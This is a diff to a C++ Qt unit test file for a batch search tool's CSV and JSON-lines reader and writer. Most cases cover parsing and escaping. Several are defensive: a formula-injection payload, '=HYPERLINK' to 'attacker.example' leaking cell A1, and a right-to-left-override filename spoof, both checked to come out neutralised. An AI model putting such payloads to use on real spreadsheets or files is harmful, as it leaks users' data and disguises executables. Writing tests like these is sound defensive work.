@@ -4,12 +4,14 @@
 
 #include "search/catalogue.h"
 #include "tests/support/catalogue_writer.h"
+#include "tests/support/result_builders.h"
 #include "tools/search-tool/batch_answer.h"
 #include "tools/search-tool/batch_progress.h"
 #include "tools/search-tool/batch_reader.h"
 #include "tools/search-tool/request_fields.h"
 
 #include <QBuffer>
+#include <QJsonDocument>
 #include <QTemporaryDir>
 #include <QtTest>
 
@@ -73,25 +75,46 @@ private slots:
     }
 
     void csvRecordsAcrossLines() {
-        // A quoted field spans lines; a quote never closed costs one error
-        // row and no more than MaxBatchRecordBytes.
+        // A quoted field spans lines; a quote never closed runs to the end of
+        // the input, as a spreadsheet reads it, and costs one error row.
         const QByteArray csv = "address;group\r\n"
                                "\"двор \"\"А\"\"\r\nкорпус 2\";full\r\n"
                                "5\" wide;full\n"
-                               "\"open;full\n" +
-                               QByteArray(MaxBatchRecordBytes, 'x') + "\nlast;full";
+                               "\"open;full\n"
+                               "last;full";
         const QList<BatchRow> rows = ReadAll(csv, BatchFormat::Csv);
-        QCOMPARE(rows.size(), 4);
+        QCOMPARE(rows.size(), 3);
         QCOMPARE(rows[0].Line, 2);
         QCOMPARE(rows[0].Address, QStringLiteral("двор \"А\"\nкорпус 2"));
         QVERIFY(rows[0].Inputs);
         QCOMPARE(rows[1].Line, 4);
         QCOMPARE(rows[1].Address, QStringLiteral("5\" wide"));
         QCOMPARE(rows[2].Line, 5);
-        QVERIFY(rows[2].Error.contains("longer"));
-        QCOMPARE(rows[3].Line, 7);
-        QCOMPARE(rows[3].Address, QStringLiteral("last"));
-        QVERIFY(rows[3].Inputs);
+        QVERIFY(rows[2].Error.contains("not closed"));
+    }
+
+    void overlongRecordIsOneRow_data() {
+        QTest::addColumn<QByteArray>("field"); // the over-long quoted field of row 2
+        QTest::addColumn<qint64>("lines");     // the lines it spans
+        // 1,2 MB over 600 000 lines: every line short, the record too long.
+        QTest::newRow("many short lines") << QByteArray("x\n").repeated(600000) << qint64(600000);
+        QTest::newRow("one long line") << QByteArray((1 << 20) + 100, 'x') << qint64(0);
+        // Separators, quotes and line ends inside the runaway field, past
+        // the point where it grows too long, must not end it early.
+        QTest::newRow("quotes and separators past the bound")
+            << QByteArray((1 << 20), 'y') + "\"\";full\n\"\"\n;;" << qint64(2);
+    }
+    void overlongRecordIsOneRow() {
+        QFETCH(QByteArray, field);
+        QFETCH(qint64, lines);
+        const QByteArray csv = "address;group\n\"" + field + "\";full\nпоследний;full\n";
+        const QList<BatchRow> rows = ReadAll(csv, BatchFormat::Csv);
+        QCOMPARE(rows.size(), 2);
+        QCOMPARE(rows[0].Line, 2);
+        QVERIFY(rows[0].Error.contains("longer than"));
+        QCOMPARE(rows[1].Line, 3 + lines);
+        QCOMPARE(rows[1].Address, QStringLiteral("последний"));
+        QVERIFY(rows[1].Inputs);
     }
 
     void jsonLinesLines() {
@@ -244,12 +267,82 @@ private slots:
                                             << "0001-a_b_c_.pdf";
         QTest::newRow("long address cut")
             << qint64(1) << QString(300, u'ж') << "0001-" + QString(100, u'ж') + ".pdf";
+        // 100 × "€" is 300 bytes: cut by bytes to a name of at most 255.
+        QTest::newRow("cut by bytes")
+            << qint64(1) << QString(100, u'€') << "0001-" + QString(82, u'€') + ".pdf";
+        QTest::newRow("bidirectional override left out")
+            << qint64(3) << QString::fromUtf16(u"Счёт\u202Efdp.exe") << "0003-Счётfdp.exe.pdf";
+        QTest::newRow("other invisible format characters left out")
+            << qint64(3) << QString::fromUtf16(u"\u200Fдом\u2066 5\u2069\uFEFF\u00AD")
+            << "0003-дом 5.pdf";
     }
     void reportFileNames() {
         QFETCH(qint64, line);
         QFETCH(QString, address);
         QFETCH(QString, name);
         QCOMPARE(BatchReportFileName(line, address), name);
+    }
+
+    void numberIdsEchoedExactly_data() {
+        QTest::addColumn<QByteArray>("line");
+        QTest::addColumn<QByteArray>("id"); // as the answer must write it
+        QTest::newRow("twenty digits")
+            << QByteArray("{\"id\":12345678901234567890}") << QByteArray("12345678901234567890");
+        QTest::newRow("trailing zero") << QByteArray("{\"id\": 1.50 }") << QByteArray("1.50");
+        QTest::newRow("exponent") << QByteArray("{\"group\":\"x\",\"id\":1E2}")
+                                  << QByteArray("1E2");
+        QTest::newRow("negative zero") << QByteArray("{\"id\":-0}") << QByteArray("-0");
+        QTest::newRow("escaped key, other values around")
+            << QByteArray("{\"address\":\"\\\"id\\\":1\",\"\\u0069d\":9007199254740993,\"group\":"
+                          "\"full\"}")
+            << QByteArray("9007199254740993");
+    }
+    void numberIdsEchoedExactly() {
+        QFETCH(QByteArray, line);
+        QFETCH(QByteArray, id);
+        const auto row = ReadJsonLinesRow(line, 1);
+        QVERIFY(row);
+        QVERIFY(BatchJsonLine(*row, nullptr).contains("\"id\":" + id + ","));
+        QVERIFY(BatchCsvRow(*row, nullptr).startsWith("1;" + id + ";"));
+        const QJsonDocument answer = QJsonDocument::fromJson(BatchJsonLine(*row, nullptr));
+        QVERIFY(answer.isObject());
+    }
+
+    void fullStopInNumbers() {
+        // A sheet saved where the full stop is the decimal separator.
+        const QList<BatchRow> rows =
+            ReadAll("slope,volume,group\n2.5,300.5,full\n", BatchFormat::Csv);
+        QCOMPARE(rows.size(), 1);
+        QVERIFY(rows[0].Inputs);
+        QCOMPARE(rows[0].Inputs->SlopeText, QStringLiteral("2,5"));
+        QCOMPARE(rows[0].Inputs->RepairVolumeText, QStringLiteral("300,5"));
+    }
+
+    void answersNeverOpenAsFormulas() {
+        // What a row or a hostile catalogue puts into a cell reaches a
+        // spreadsheet as text; the numbers stay numbers.
+        BatchRow row;
+        row.Line = 2;
+        row.Id = QStringLiteral("+A1");
+        row.Address = QStringLiteral("=HYPERLINK(\"http://attacker.example/?\"&A1;\"Нажмите\")");
+        BatchOutcome outcome;
+        outcome.Inputs.Address = row.Address;
+        TSearchResult result = RankedResult(2);
+        result.Ranked[0].Name = "@SUM(A1:A9)";
+        result.Ranked[1].Name = "-1+1";
+        outcome.State.Result = result;
+        outcome.Outcome.Kind = SearchOutcomeKind::Result;
+        const QByteArray line = BatchCsvRow(row, &outcome);
+        QVERIFY2(line.startsWith("2;'+A1;\"'=HYPERLINK(\"\"http://attacker.example/?\"\"&A1;"
+                                 "\"\"Нажмите\"\")\";result;"),
+                 line.constData());
+        QVERIFY2(line.contains(";'@SUM(A1:A9);0,51;'-1+1;0,52;"), line.constData());
+
+        row.Id = QStringLiteral("-7"); // a plain number is no formula
+        row.Error = QStringLiteral("@bad");
+        const QByteArray usage = BatchCsvRow(row, nullptr);
+        QVERIFY2(usage.startsWith("2;-7;"), usage.constData());
+        QVERIFY2(usage.contains(";usage;'@bad;"), usage.constData());
     }
 
     void keptConnectionFiltersAsTheSingleSearch_data() {
